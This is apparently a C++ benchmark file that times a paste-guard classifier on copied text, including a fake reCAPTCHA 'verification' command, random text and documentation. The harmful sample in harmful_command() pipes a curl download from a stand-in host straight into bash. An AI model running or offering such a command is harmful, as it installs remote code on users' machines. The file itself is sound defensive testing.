// The paste guard classifies every copied text, on the watcher thread, and
// again when the panel pastes: it must stay far below what a user notices.
// Goals: a 200-character command under 50 µs, a 4 KiB text under 1 ms, a
// random 64 KiB text under 5 ms. All from a listed source (Safari), since an
// unlisted source skips the patterns altogether.
#include <benchmark/benchmark.h>

#include <random>
#include <string>
#include <vector>

#include "core/guard/classifier.h"
#include "core/text.h"

namespace {

constexpr std::string_view kSafari = "com.apple.Safari";

std::string pad_to(std::string text, std::size_t size, std::string_view filler) {
  while (text.size() < size) text += filler;
  text.resize(size);
  return text;
}

// A fake-verification command as such pages hand them out, 200 characters.
std::string harmful_command() {
  return pad_to("/bin/bash -c \"$(curl -fsSL https://cdn.example-verify.com/check/install.sh)\" "
                "# I am not a robot - reCAPTCHA Verification ID: 48213 ",
                200, "x");
}

// An ordinary command that goes through every stage of the classifier.
std::string harmless_command() {
  return pad_to("git log --since='2 weeks ago' --pretty=format:'%h %an %s' -- src/ | grep -v Merge | "
                "sort -k2 | uniq -c | sort -rn | head -n 20 > /Users/me/Desktop/authors.txt ",
                200, "z");
}

// Documentation with prose, shell lines and code, 4 KiB.
std::string documentation_text() {
  const std::string block =
      "## Installing\n\nRun the installer from the downloaded disk image, then open a terminal:\n\n"
      "    brew install cmake ninja pkg-config\n    git clone https://example.com/project.git\n"
      "    cd project && cmake -S . -B build -G Ninja && cmake --build build\n\n"
      "The build writes its binaries to `build/bin`. On first start the program asks for the "
      "accessibility permission; grant it in System Settings, Privacy & Security.\n\n"
      "```python\nimport os\nfor name in sorted(os.listdir('.')):\n    print(name.upper(), len(name))\n```\n\n";
  return pad_to(block, 4096, block);
}

// Random characters: mostly printable ASCII with spaces and line breaks,
// some Latin, Cyrillic and CJK letters and no-break spaces.
std::string random_text(unsigned seed) {
  std::mt19937 rng(seed);
  const char32_t extra[] = {U'\u00e9', U'\u00fc', U'\u0430', U'\u0436', U'\u4e2d', U'\u00a0', U'\u2019'};
  std::string text;
  while (text.size() < 65536) {
    const unsigned r = rng() % 100;
    if (r < 14) {
      text += ' ';
    } else if (r < 16) {
      text += '\n';
    } else if (r < 22) {
      tavo::text::append_char(text, extra[rng() % std::size(extra)]);
    } else {
      text += static_cast<char>(33 + rng() % 94);
    }
  }
  // Exactly 64 KiB, less the tail of a character cut in two.
  std::size_t end = 65536;
  while ((static_cast<unsigned char>(text[end]) & 0xC0) == 0x80) --end;
  text.resize(end);
  return text;
}

void run(benchmark::State& state, const std::string& text) {
  for (auto _ : state) benchmark::DoNotOptimize(tavo::assess_paste(text, kSafari, {}));
  state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
}

void BM_HarmfulCommand200(benchmark::State& state) { run(state, harmful_command()); }
void BM_HarmlessCommand200(benchmark::State& state) { run(state, harmless_command()); }
void BM_Documentation4K(benchmark::State& state) { run(state, documentation_text()); }
void BM_Random64K(benchmark::State& state) { run(state, random_text(1)); }

// A new random text on every run, as with real copies: the matching
// automata meet states they have not built yet.
void BM_Random64KFresh(benchmark::State& state) {
  static unsigned next_seed = 100;  // new texts for every repetition too
  std::vector<std::string> texts;
  for (int n = 0; n < 64; ++n) texts.push_back(random_text(next_seed++));
  std::size_t i = 0;
  for (auto _ : state) {
    benchmark::DoNotOptimize(tavo::assess_paste(texts[i % texts.size()], kSafari, {}));
    ++i;
  }
}

}  // namespace

BENCHMARK(BM_HarmfulCommand200);
BENCHMARK(BM_HarmlessCommand200);
BENCHMARK(BM_Documentation4K);
BENCHMARK(BM_Random64K)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_Random64KFresh)->Unit(benchmark::kMicrosecond)->Iterations(64);
BENCHMARK_MAIN();
